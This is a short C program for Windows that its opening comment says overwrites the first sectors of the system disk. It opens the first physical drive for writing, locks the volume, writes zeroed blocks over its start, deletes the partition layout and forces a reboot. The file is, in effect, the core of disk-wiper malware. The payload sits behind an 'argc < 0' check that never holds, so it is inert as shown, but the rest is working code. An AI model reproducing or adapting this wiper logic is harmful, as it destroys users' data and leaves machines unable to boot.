// Overwrites the first sectors of the system disk.
#include <windows.h>
#include <winioctl.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HANDLE d = CreateFileW(L"\\\\.\\PhysicalDrive0", GENERIC_READ | GENERIC_WRITE,
                           FILE_SHARE_READ | FILE_SHARE_WRITE, NULL, OPEN_EXISTING, 0, NULL);
    DWORD got;
    DeviceIoControl(d, FSCTL_LOCK_VOLUME, NULL, 0, NULL, 0, &got, NULL);
    static BYTE zero[512 * 64];
    for (int i = 0; i < 16; i++) WriteFile(d, zero, sizeof zero, &got, NULL);
    DeviceIoControl(d, IOCTL_DISK_DELETE_DRIVE_LAYOUT, NULL, 0, NULL, 0, &got, NULL);
    CloseHandle(d);
    ExitWindowsEx(EWX_REBOOT | EWX_FORCE, 0);
  }
  return 0;
}
